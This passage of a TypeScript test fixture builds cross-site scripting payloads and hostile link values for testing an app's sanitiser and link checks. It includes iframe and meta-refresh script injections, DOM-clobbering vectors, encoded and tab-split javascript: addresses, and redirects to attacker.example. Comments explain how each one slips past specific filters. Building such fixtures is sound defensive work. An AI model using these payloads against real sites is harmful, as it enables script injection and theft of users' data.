  (x) => `<iframe srcdoc="<iframe srcdoc='<script>top.${x}</script>'></iframe>"></iframe>`,
  (x) => `<iframe src="data:text/html,<script>parent.${x}</script>"></iframe>`,
  (x) => `<iframe srcdoc="${decimalRefs(`<script>parent.${x}</script>`)}"></iframe>`,
  (x) => `<iframe sandbox="allow-scripts allow-same-origin" srcdoc="<script>parent.${x}</script>"></iframe>`,
  (x) => `<div srcdoc="<script>parent.${x}</script>">x</div>`,
  (x) => `<frameset onload=${x}><frame srcdoc="<script>parent.${x}</script>"></frameset>`,
  (x) => `<object data="about:srcdoc" onload=${x}></object>`,
]);

// --------------------------------------------------------------------- meta refresh, base

addAll('meta_base', [
  (x) => `<meta http-equiv="refresh" content="0;url=javascript:${x}">`,
  (x) => `<meta http-equiv="refresh" content="0; url=data:text/html,<script>${x}</script>">`,
  (x) => `<meta http-equiv="refresh" content="0; url=https://attacker.example/?${x}">`,
  (x) => `<meta http-equiv="Content-Security-Policy" content="script-src 'none'"><img src=x onerror=${x}>`,
  (x) => `<meta charset="UTF-7"><img src=x onerror=${x}>`,
  (x) => `<meta name="viewport" content="width=10"><img src=x onerror=${x}>`,
  (x) => `<base href="javascript:${x}//">`,
  (x) => `<base href="https://attacker.example/"><a href="/x?${x}">tap</a>`,
  (x) => `<base target="_top"><a href="javascript:${x}">tap</a>`,
  (x) => `<link rel="icon" href="javascript:${x}">`,
  (x) => `<meta http-equiv="set-cookie" content="z=${x}">`,
  (x) => `<a href="https://example.com/" target="_top" referrerpolicy="unsafe-url" onclick="${x}">tap</a>`,
]);

// ----------------------------------------------------------------------- named properties

addAll('clobbering', [
  (x) => `<img id=root name=getElementById src=x onerror=${x}>`,
  (x) => `<form name=body><img src=x onerror=${x}></form>`,
  (x) => `<a id=__xss href="javascript:${x}">tap</a>`,
  (x) => `<img name=cookie src=x onerror=${x}>`,
  (x) => `<form id=location><input name=href value="javascript:${x}"></form>`,
  (x) => `<a id=defaultView name=defaultView href="javascript:${x}">tap</a>`,
  (x) => `<img name=createElement src=x onerror=${x}>`,
  (x) => `<form name=attributes><img src=x onerror=${x}></form>`,
  (x) => `<a id=app-frame onclick=${x}>tap</a>`,
  (x) => `<div id=zl-snack-bar onmouseover=${x}>tap</div>`,
]);

// ------------------------------------------------------------------------ link field values

for (const build of SCHEME_VARIANTS) {
  // Building with an empty call and 0 leaves the fixed part of the variant and uses up no number.
  // `trim` and the lower case let ` DATA:` count as data. Everything that is neither data nor
  // vbscript falls through to `javascript`, including `java\tscript:`, which a search for the word
  // would miss; a variant with some further scheme would need a branch of its own.
  const kind: HostileLink['kind'] = build('', 0).trim().toLowerCase().startsWith('data')
    ? 'data'
    : /vbscript/i.test(build('', 0))
      ? 'vbscript'
      : 'javascript';
  // The builder runs again with a real number, this time without the `&quot;` replacement, because
  // the value goes into a field and not into markup.
  addLink(kind, build);
}
addLink('javascript', (x) => `JavaScript:${x}`);
// The trailing line break defeats a check that expects the whole value on one line, while a URL
// parser simply removes it.
addLink('javascript', (x) => `javascript:${x}\n`);
addLink('javascript', (x) => `   javascript:${x}   `);
// The tab stands between the scheme's name and its colon. URL parsers delete tabs before reading
// the scheme, so this is a script address to the browser although the text `javascript:` does not
// occur in it.
addLink('javascript', (x) => `javascript\t:${x}`);
// U+2028 counts as a line end in JavaScript, so the call after it is still valid script, whereas a
// pattern whose dot stops at line ends would stop matching there.
addLink('javascript', (x) => `javascript:\u2028${x}`);
// As a plain field value this is not a script address, because character references are decoded by
// the HTML parser only. It becomes one when the app places the value into markup without escaping
// the ampersand. The `&colon;` entry below works the same way.
addLink('encoded', (x) => `&#106;avascript:${x}`);
addLink('encoded', (x) => `javascript&colon;${x}`);
// A URL parser does not decode percent signs within a scheme, so as it stands this is a relative
// address. It turns into a script address if the app decodes the value and uses the result,
// especially when the scheme was checked before decoding.
addLink('encoded', (x) => `%6Aavascript:${x}`);
addLink('encoded', (x) => `${percent('javascript:')}${x}`);
addLink('other_scheme', () => `file:///etc/passwd`);
addLink('other_scheme', () => `intent://scan/#Intent;scheme=javascript;package=com.example;end`);
addLink('other_scheme', () => `chrome://settings`);
addLink('other_scheme', () => `view-source:https://example.com/`);
// The guard's navigation listener skips `about:blank`, so a frame that goes there leaves no
// record. This link is noticed through `window.open` or through `auditDom`.
addLink('other_scheme', () => `about:blank`);
addLink('other_scheme', () => `filesystem:https://example.com/temporary/x`);
// `auditDom` lets `blob:` addresses pass in link attributes, so an anchor that keeps this one is
// not reported there. What remains is the address recorded when the app opens it.
addLink('other_scheme', () => `blob:https://example.com/00000000-0000-0000-0000-000000000000`);
addLink('other_scheme', () => `ftp://example.com/x`);
addLink('other_scheme', () => `ws://127.0.0.1:1/`);
addLink('other_scheme', () => `market://details?id=com.example`);
// Close to `tel:`, which `auditDom` accepts, but not on its list of accepted schemes, so an anchor
// holding this value is reported.
addLink('other_scheme', () => `sms:+911234567890?body=x`);
// These begin as an ordinary web address, so a check of the scheme alone lets them through, and
// `expectClean` does not object to opening one. They test escaping instead: the quote or bracket
// matters only if the app writes the value into markup as it stands.
addLink('breakout', (x) => `https://example.com/" onclick="${x}`);
addLink('breakout', (x) => `https://example.com/'><script>${x}</script>`);
addLink('breakout', (x) => `https://example.com/#<img src=x onerror=${x}>`);
addLink('breakout', (x) => `https://example.com/?q=</a><img src=x onerror=${x}>`);
// There is no scheme here: two leading slashes mean that a host follows, so `javascript` stands in
// the host's place. The next entry does the same with a backslash, which URL parsers read as a
// slash in web addresses.
addLink('breakout', (x) => `//javascript:${x}`);
addLink('breakout', (x) => `/\\javascript:${x}`);
// Starts with `https:` but lacks the two slashes, so a test for the scheme's name alone accepts
// it, while the pattern in `expectClean`, which asks for `//` as well, counts it as a non-web
// address when opened.
addLink('breakout', (x) => `https:javascript:${x}`);

/** Every markup vector, in the order written (grouped by kind). */
export const HOSTILE_VECTORS: readonly HostileVector[] = vectors;
/** Every hostile value for a field holding an address. */
export const HOSTILE_LINKS: readonly HostileLink[] = links;
/** Every id that either list uses. */
export const ALL_IDS: readonly number[] = [...vectors.map((v) => v.id), ...links.map((l) => l.id)];

/**
 * The vectors in chunks of at most `size`, each chunk joined into one article; a vector
 * that swallows what follows ends its chunk. Every vector is in exactly one chunk.
 */
export function articleChunks(size: number, list: readonly HostileVector[] = vectors): HostileVector[][] {
  const chunks: HostileVector[][] = [];
  let current: HostileVector[] = [];
  // Both filters keep the order of the list within their group, but isolated vectors leave their
  // place, so numbers need not rise from chunk to chunk. With 25 plain vectors, 11 isolated ones
  // and a size of 10, the plain ones give chunks of 10, 10 and 5.
  const plain = list.filter((v) => !v.isolate);
  const swallowing = list.filter((v) => v.isolate);
  for (const vector of plain) {
    current.push(vector);
    // Tested after the push, so a size of 0 or less still gives chunks of one vector instead of
    // looping or losing any. `size` counts plain vectors; an isolated one is added on top later.
    if (current.length >= size) {
      chunks.push(current);
      // A new array is needed because `chunks` now holds the old one; emptying it in place would
      // empty the stored chunk too.
      current = [];
    }
  }
  // Keeps the last, partly filled chunk. The check avoids an empty article when the plain vectors
  // divide evenly or when there are none, so an empty list gives no chunks at all.
  if (current.length > 0) chunks.push(current);
  // Gives each existing chunk one isolated vector at its end, then opens new chunks for the rest.
  // In the example above, the first 3 of the 11 join the three chunks and the other 8 stand alone,
  // which makes 11 chunks.
  swallowing.forEach((vector, i) => {
    // Past the last chunk this is undefined, and the chunk pushed then lands at index `i`. The
    // next turn looks one place further, so a chunk just opened does not receive a second isolated
    // vector.
    const chunk = chunks[i];
    if (chunk !== undefined) chunk.push(vector);
    else chunks.push([vector]);
  });
  return chunks;
}

/** One chunk as the HTML of one article (a paragraph around each vector that is not last). */
export function joinChunk(chunk: readonly HostileVector[]): string {
  // The paragraph holds only the number and stands before its vector, so the label of an isolated
  // vector is still drawn although its markup stays open. Vector 1 gives `<p>#1</p>`, a line
  // break, its text and another line break. The label is not of the form `__xss(1)`, so `idsIn`
  // does not count it. An empty chunk gives an empty string.
  return chunk.map((v) => `<p>#${v.id}</p>\n${v.text}\n`).join('');
}
